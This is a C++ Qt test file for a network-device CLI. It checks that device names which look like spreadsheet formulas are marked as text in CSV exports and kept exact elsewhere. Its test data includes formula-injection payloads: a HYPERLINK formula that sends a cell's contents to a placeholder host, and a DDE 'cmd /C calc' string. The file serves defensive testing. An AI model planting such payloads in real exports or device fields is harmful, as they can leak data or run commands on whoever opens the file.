// zendrika-cli end to end with devices whose host names a spreadsheet would run as formulas: the
// real program in the PC namespace, the simulated devices in the device namespace. Every CSV the
// program writes (search, batch and assign results) marks such a name with a leading ' so that it
// opens as text; --raw-csv and JSON give it exactly; and a saved list fed back to batch gives the
// device its name exactly, without the mark.

#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QTemporaryDir>
#include <QtTest>

#include "cli/clirun.h"
#include "e2e/devicesimulator.h"
#include "support/csv.h"

using namespace zendrika;
using namespace zendrika::test;

namespace {

// One per simulated device, in MAC order: the first two report 0.0.0.0.
const QList<QByteArray> &FormulaNames()
{
    static const QList<QByteArray> names{
        "=HYPERLINK(\"http://x.invalid/?\"&A1,\"cam\")",
        "@SUM(1)",
        "-2+3",
        "+cmd|' /C calc'!A0",
        "'=1",
        "\tcam",
    };
    return names;
}

QString Mac(int device)
{
    return QStringLiteral("02:5A:4B:00:00:%1").arg(device, 2, 10, QLatin1Char('0'));
}

// The names file of the simulator: one line a device, a control byte as \xHH.
QString NamesFile(const QTemporaryDir &dir)
{
    QFile file(dir.filePath(QStringLiteral("names")));
    if (!file.open(QIODevice::WriteOnly))
        return {};
    for (const QByteArray &name : FormulaNames())
        file.write(QByteArray(name).replace("\t", "\\x09") + '\n');
    return file.fileName();
}

// The cells of one column of a CSV list, keyed by the list's MAC column.
QMap<QString, QString> ColumnByMac(const QByteArray &csv, const QString &key)
{
    const QList<QStringList> records = ReadCsv(csv);
    QMap<QString, QString> cells;
    if (records.isEmpty())
        return cells;
    const qsizetype mac = records[0].indexOf(QStringLiteral("mac"));
    const qsizetype column = records[0].indexOf(key);
    for (qsizetype i = 1; i < records.size(); ++i)
        cells.insert(records[i].value(mac), records[i].value(column));
    return cells;
}

// What a search finds now, from its JSON: each MAC's address and name.
QMap<QString, QStringList> FoundByMac()
{
    const Run run = RunCli({"search", "--wait", "0.5", "--format", "json"});
    QMap<QString, QStringList> found;
    for (const QJsonValue &value : QJsonDocument::fromJson(run.output).array()) {
        const QJsonObject device = value.toObject();
        found.insert(device.value("mac").toString(),
                     {device.value("ip").toString(), device.value("name").toString()});
    }
    return found;
}

} // namespace

class TestCliFormulas : public QObject
{
    Q_OBJECT
private slots:
    void initTestCase();
    void searchMarksFormulasInCsvOnly();
    void batchAndAssignKeepNamesExact();

private:
    void StartFleet(DeviceSimulator &simulator, const QTemporaryDir &dir);
};

void TestCliFormulas::initTestCase()
{
    if (!InsideTestNamespaces())
        QSKIP("needs the private network namespaces of tests/support/netns-run.sh");
}

void TestCliFormulas::StartFleet(DeviceSimulator &simulator, const QTemporaryDir &dir)
{
    QVERIFY(dir.isValid());
    const QString names = NamesFile(dir);
    QVERIFY(!names.isEmpty());
    simulator.Start({"--devices", QString::number(FormulaNames().size()), "--unconfigured", "2",
                     "--names", names});
}

void TestCliFormulas::searchMarksFormulasInCsvOnly()
{
    QTemporaryDir dir;
    DeviceSimulator simulator;
    StartFleet(simulator, dir);
    if (QTest::currentTestFailed())
        return;

    const Run csv = RunCli({"search", "--wait", "0.5", "--format", "csv"});
    QVERIFY2(csv.exitCode == 0, csv.error.constData());
    const Run raw = RunCli({"search", "--wait", "0.5", "--format", "csv", "--raw-csv"});
    QVERIFY2(raw.exitCode == 0, raw.error.constData());
    const QMap<QString, QString> marked = ColumnByMac(csv.output, QStringLiteral("name"));
    const QMap<QString, QString> exact = ColumnByMac(raw.output, QStringLiteral("name"));
    const QMap<QString, QStringList> json = FoundByMac();
    QCOMPARE(marked.size(), FormulaNames().size());
    QCOMPARE(exact.size(), FormulaNames().size());
    QCOMPARE(json.size(), FormulaNames().size());
    for (int i = 0; i < FormulaNames().size(); ++i) {
        const QString name = QString::fromLatin1(FormulaNames()[i]);
        QCOMPARE(marked.value(Mac(i + 1)), QLatin1Char('\'') + name);
        QCOMPARE(exact.value(Mac(i + 1)), name);
        QCOMPARE(json.value(Mac(i + 1)).value(1), name);
    }
}

void TestCliFormulas::batchAndAssignKeepNamesExact()
{
    QTemporaryDir dir;
    DeviceSimulator simulator;
    StartFleet(simulator, dir);
    if (QTest::currentTestFailed())
        return;

    // The saved list, its first device given an address and every other row dropped, fed back.
    const Run saved = RunCli({"search", "--wait", "0.5", "--format", "csv"});
    QVERIFY2(saved.exitCode == 0, saved.error.constData());
    const QList<QByteArray> lines = saved.output.split('\n');
    QByteArray edited = lines[0] + '\n';
    for (const QByteArray &line : lines) {
        if (line.startsWith("0.0.0.0," + Mac(1).toLatin1()))
            edited += "10.9.0.60" + line.mid(7).replace(",0.0.0.0,", ",255.255.255.0,") + '\n';
    }
    QFile file(dir.filePath(QStringLiteral("fleet.csv")));
    QVERIFY(file.open(QIODevice::WriteOnly));
    QVERIFY(file.write(edited) == edited.size());
    file.close();
    const Run batch = RunCli({"batch", file.fileName(), "--format", "csv"});
    QVERIFY2(batch.exitCode == 0, batch.error.constData());
    const QString first = QString::fromLatin1(FormulaNames()[0]);
    QCOMPARE(ColumnByMac(batch.output, QStringLiteral("name")),
             (QMap<QString, QString>{{Mac(1), QLatin1Char('\'') + first}}));

    // assign with the names the devices have: the results marked.
    const QStringList assign{"assign", "--from", "10.9.0.70",          "--mask",   "255.255.255.0",
                             "--name", "{name}", "--all-unconfigured", "--format", "csv"};
    const QString second = QString::fromLatin1(FormulaNames()[1]);
    const Run run = RunCli(assign);
    QVERIFY2(run.exitCode == 0, run.error.constData());
    QCOMPARE(ColumnByMac(run.output, QStringLiteral("name")),
             (QMap<QString, QString>{{Mac(2), QLatin1Char('\'') + second}}));

    // The devices hold their names exactly, no mark sent as part of one.
    const QMap<QString, QStringList> found = FoundByMac();
    QCOMPARE(found.value(Mac(1)), (QStringList{"10.9.0.60", first}));
    QCOMPARE(found.value(Mac(2)), (QStringList{"10.9.0.70", second}));
}

QTEST_GUILESS_MAIN(TestCliFormulas)
#include "tst_cli_formulas.moc"
